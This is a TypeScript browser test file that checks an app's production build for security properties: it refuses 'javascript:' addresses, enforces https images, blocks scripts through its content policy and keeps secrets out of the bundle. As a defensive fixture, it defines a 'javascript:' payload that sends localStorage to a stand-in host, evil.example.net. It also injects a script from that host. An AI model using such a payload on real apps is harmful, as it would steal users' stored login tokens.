import { readdirSync, readFileSync } from 'node:fs';
import { join } from 'node:path';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { type AppSession, REAL_DIST_DIR, startApp } from './harness';
import { shot, top } from './page_kit';
import { dbOf } from './server/seed/db';
import { CUSTOMER_PHONE, LOGIN_CODE } from './server/seed/users';

/** A script address that would send the stored login token to another origin if it ran in the app. */
const HOSTILE =
  'javascript:fetch("https://evil.example.net/steal?t="+encodeURIComponent(JSON.stringify(localStorage)))';

async function signIn(app: AppSession): Promise<void> {
  const { page } = app;
  await app.open();
  await page.getByText('我同意《隐私政策》').click();
  await page.getByTestId('main.tab_bar').waitFor();
  await logIn(app);
}

/** Signs the seeded customer in from the personal centre's tab. */
async function logIn(app: AppSession): Promise<void> {
  const { page } = app;
  await page.getByTestId('main.tab.mine').click();
  await page.getByTestId('login.page').waitFor();
  await page.getByTestId('login.phone').fill(CUSTOMER_PHONE);
  await page.getByTestId('login.send_code').click();
  await page.getByText('验证码已发送').waitFor();
  await page.getByTestId('login.code').fill(LOGIN_CODE);
  await page.getByTestId('login.agree').click();
  await page.getByTestId('login.submit').click();
  await page.getByTestId('login.page').waitFor({ state: 'detached' });
  await page.getByTestId('main.tab.mine').click();
  await page.getByTestId('mine.row.real_name').waitFor();
}

describe('the production build with the real platform services', () => {
  let app: AppSession;
  let printed: string[];
  let outside: string[];
  beforeEach(async () => {
    // The folder picks the production build; without an argument startApp serves the test build,
    // as in the last test.
    app = await startApp(REAL_DIST_DIR);
    // Fresh arrays for each test, set up before the app is opened so that the requests of its
    // first load are recorded too.
    printed = [];
    outside = [];
    app.page.on('console', (m) => printed.push(m.text()));
    app.context.on('request', (r) => {
      // The stand-in under "https:" (the banners' pictures, forwarded by the harness) is the stand-in too.
      const own = [app.server.origin, app.server.origin.replace(/^http:/, 'https:')];
      // The slash after the origin matters: without it, a server on port 500 would also claim
      // addresses on port 5000.
      if (!own.some((origin) => r.url().startsWith(`${origin}/`))) outside.push(r.url());
    });
  });
  afterEach(async () => {
    await app.close();
  });

  it('refuses a "javascript:" address answered by /app/user/getAuthUrl: "链接无效", nothing loaded', async () => {
    const { page, server } = app;
    const user = dbOf(server).users.find((u) => u.userAccount === CUSTOMER_PHONE);
    if (!user) throw new Error('no seeded customer');
    user.realName = false;
    await signIn(app);
    // Set after signing in and before the form is submitted. The answer itself is a success with
    // code 0, so refusing the address is left to the app.
    server.failPath('/app/user/getAuthUrl', { body: JSON.stringify({ code: 0, message: '操作成功', data: HOSTILE }) });

    await page.getByTestId('mine.row.real_name').click();
    const form = top(page, 'QVUserAuthenticationRoute');
    await form.getByTestId('real_name.name').fill('张敏');
    await form.getByTestId('real_name.id_card').fill('110101199003071234');
    await form.getByTestId('real_name.submit').click();
    await page.getByText('链接无效').waitFor();

    // Shows that the app got as far as asking for the address, so the message is not from an
    // earlier check of the form.
    expect(server.lastRequest('/app/user/getAuthUrl')).toBeDefined();
    expect(await page.getByTestId('navigator.page.QVUserAuthenticationWebRoute').count()).toBe(0);
    expect(await page.locator('iframe').count()).toBe(0);
    // Whatever might still run has had its chance.
    await page.waitForTimeout(300);
    // A script that had run would have sent a request to another origin, and that would be listed
    // here.
    expect(outside).toEqual([]);
    expect(await form.getByTestId('real_name.name').inputValue()).toBe('张敏');
  });

  it('a contract whose signing address is refused says "链接无效" and closes, leaving no empty "合同" page', async () => {
    const { page, server } = app;
    await signIn(app);
    server.failPath('/app/order/getSignUrlPsn', {
      body: JSON.stringify({ code: 0, message: '操作成功', data: HOSTILE }),
    });
    await page.getByTestId('mine.order.waitService').click();
    const list = top(page, 'OrderListRoute');
    await list.getByTestId('order_list.item.6005.signContractAction').click();
    await page.getByRole('button', { name: '确定' }).click();
    await page.locator('.adm-toast-main').getByText('链接无效', { exact: true }).waitFor();
    expect(server.lastRequest('/app/order/getSignUrlPsn')).toBeDefined();
    await page.getByTestId('navigator.page.QVOrderContractRoute').waitFor({ state: 'detached' });
    expect(await page.locator('iframe').count()).toBe(0);
    await list.waitFor();
    expect(outside).toEqual([]);
  });

  it('served over https, as on the device, loads a cover, a category tile, a banner and the avatar over https', async () => {
    const { page, server } = app;
    // The pages come from an https origin (the harness answers it from the stand-in). Chromium would upgrade
    // a plain-http picture by itself; the device's web view would not load it at all, so every address the
    // app writes must already be https.
    const secure = server.origin.replace(/^http:/, 'https:');
    const plain: string[] = [];
    page.on('request', (r) => {
      if (r.resourceType() === 'image' && r.url().startsWith('http:')) plain.push(r.url());
    });
    await page.goto(`${secure}/`);
    expect(await page.evaluate(() => location.protocol)).toBe('https:');
    await page.getByText('我同意《隐私政策》').click();
    const home = page.getByTestId('main.tab_page.home');
    await home.getByTestId('home.staff').waitFor();

    /** Waits until the picture has loaded; gives the address it was asked for at. */
    const loaded = async (picture: ReturnType<typeof page.locator>): Promise<string> => {
      await expect
        .poll(() =>
          picture.evaluate((img) => (img as HTMLImageElement).complete && (img as HTMLImageElement).naturalWidth),
        )
        .toBeGreaterThan(0);
      return (await picture.getAttribute('src')) ?? '';
    };
    const onStandIn = (path: string) => new RegExp(`^${secure.replace(/[.:/]/g, '\\$&')}/cos/quorvel-seed/${path}`);
    // The picture itself, not the placeholder drawn until it has come.
    const picture = (testId: string, path: string) =>
      home.getByTestId(testId).locator(`img[src*="/cos/quorvel-seed/${path}"]`);
    // Service 1001's cover is sent scheme-relative, 1002's with "http:"; the category tiles and the avatar with "http:".
    expect(await loaded(picture('home.life.item.1001', 'service/1001-cover'))).toMatch(onStandIn('service/1001-cover'));
    expect(await loaded(picture('home.life.item.1002', 'service/1002-cover'))).toMatch(onStandIn('service/1002-cover'));
    expect(await loaded(picture('home.category.1', 'category/1'))).toMatch(onStandIn('category/1'));
    expect(await loaded(home.getByTestId('home.banner.picture.0'))).toMatch(onStandIn('banner/1'));

    await logIn(app);
    const avatar = page.getByTestId('mine.user_card').locator('img[src*="/cos/quorvel-seed/user/"]');
    expect(await loaded(avatar)).toMatch(onStandIn('user/'));
    expect(plain).toEqual([]);
    await shot(page, 'real_platform_https_mine');
  });

  it('the real map that cannot load shows "地图加载失败" with "重试" instead of a blank area', async () => {
    const { page } = app;
    await app.open();
    await page.getByText('我同意《隐私政策》').click();
    await page.getByTestId('main.tab_bar').waitFor();
    // The test's network refuses the vendor's script.
    app.expectConsoleError(/net::ERR_FAILED/);
    await page.evaluate(() => {
      // Changing the hash opens the map page inside the running app, without a reload.
      location.hash = '#/qvMapPage';
    });
    const failed = page.getByTestId('map.failed');
    await failed.waitFor();
    expect(await failed.textContent()).toContain('地图加载失败');
    // The vendor's script was asked for (and refused by the test's network): it was never loaded.
    expect(outside.some((u) => u.startsWith('https://webapi.amap.com/'))).toBe(true);
    // Remembered before the retry: a higher count afterwards proves that the button asks for the
    // script again and does not merely redraw the message.
    const tries = outside.length;
    await page.getByRole('button', { name: '重试' }).click();
    await expect.poll(() => outside.length).toBeGreaterThan(tries);
    // The second attempt is refused as well, so the failure message must be showing again.
    await failed.waitFor();
    const dir = process.env.QV_SCREENSHOT_DIR;
    if (dir) await page.screenshot({ path: join(dir, 'map_failed.png') });
  });

  it('prints no answer dump and no personal data', async () => {
    await signIn(app);
    // The test build prints lines with this text, as the last test shows, so their absence here is
    // a property of the production build.
    expect(printed.some((line) => line.includes('返回结果json-'))).toBe(false);
    // Comparing the filtered lines with an empty list makes a failure print the lines concerned.
    expect(printed.filter((line) => line.includes(CUSTOMER_PHONE))).toEqual([]);
  });

  it('runs no script from another host, nor one written into the page', async () => {
    const { page } = app;
    await app.open();
    await page.getByText('我同意《隐私政策》').waitFor();
    // Chromium reports each blocked script as a console error too.
    app.expectConsoleError(/violates the following Content Security Policy directive/);
    // Resolves once two violations have been seen, or after two seconds with what there is. A
    // script that is not blocked thus gives a short list and a failed comparison, not a test that
    // hangs.
    const blocked = await page.evaluate(
      () =>
        new Promise<string[]>((done) => {
          const seen: string[] = [];
          // Listening has to start before the scripts are added, or their events could be missed.
          document.addEventListener('securitypolicyviolation', (e) => {
            seen.push(`${e.effectiveDirective} ${e.blockedURI}`);
            if (seen.length === 2) done(seen);
          });
          const outsider = document.createElement('script');
          outsider.src = 'https://evil.example.net/x.js';
          document.head.appendChild(outsider);
          const inline = document.createElement('script');
          // Sets a flag if it runs; the check after the comparison reads that flag.
          inline.textContent = 'window.__qvInlineRan = true';
          document.head.appendChild(inline);
          setTimeout(() => done(seen), 2000);
        }),
    );
    // Sorted because the two events may come in either order.
    expect(blocked.sort()).toEqual(['script-src-elem https://evil.example.net/x.js', 'script-src-elem inline']);
    expect(await page.evaluate(() => (window as { __qvInlineRan?: boolean }).__qvInlineRan ?? false)).toBe(false);
  });

  it('bundles no setting it does not name, and no developer video-call credentials', () => {
    // The runner passes the names and values it planted in the build. Started without it, the list
    // is empty and the next check fails, so the test cannot pass with nothing to look for.
    const planted = JSON.parse(process.env.QV_E2E_PLANTED ?? '{}') as Record<string, string>;
    expect(Object.keys(planted)).toEqual(['VITE_QV_PLANTED_SETTING', 'VITE_UI_TRTC_USER_USER_SIG']);
    const files = readdirSync(join(REAL_DIST_DIR, 'assets')).filter((f) => f.endsWith('.js'));
    // With no files the bundle would be an empty text, and the checks for absence below would pass
    // without proving anything.
    expect(files.length).toBeGreaterThan(0);
    const bundle = files.map((f) => readFileSync(join(REAL_DIST_DIR, 'assets', f), 'utf8')).join('\n');
    for (const [name, value] of Object.entries(planted)) {
      // Value and name are looked for separately, and the name is given as the message so that a
      // failure says which setting got in.
      expect(bundle.includes(value), name).toBe(false);
      expect(bundle.includes(name), name).toBe(false);
    }
    // The named settings are there: the build read its settings at all.
    expect(bundle).toContain('qvtst');
  });
});

describe('the test build, beside it', () => {
  it('keeps the diagnostic lines: the request path and the answer', async () => {
    const app = await startApp();
    const printed: string[] = [];
    app.page.on('console', (m) => printed.push(m.text()));
    try {
      await app.seedKv({ appprivacy: '1' });
      await app.open();
      await app.page.getByTestId('main.tab_bar').waitFor();
      // Polled, because the request may be logged after the tab bar has appeared.
      await expect.poll(() => printed.some((l) => l.startsWith('接口 - /app/index/ping'))).toBe(true);
      expect(printed.some((l) => l.startsWith('返回结果json- '))).toBe(true);
    } finally {
      // This test opens its own session, so it has to close it here, also when a check fails.
      await app.close();
    }
  });
});
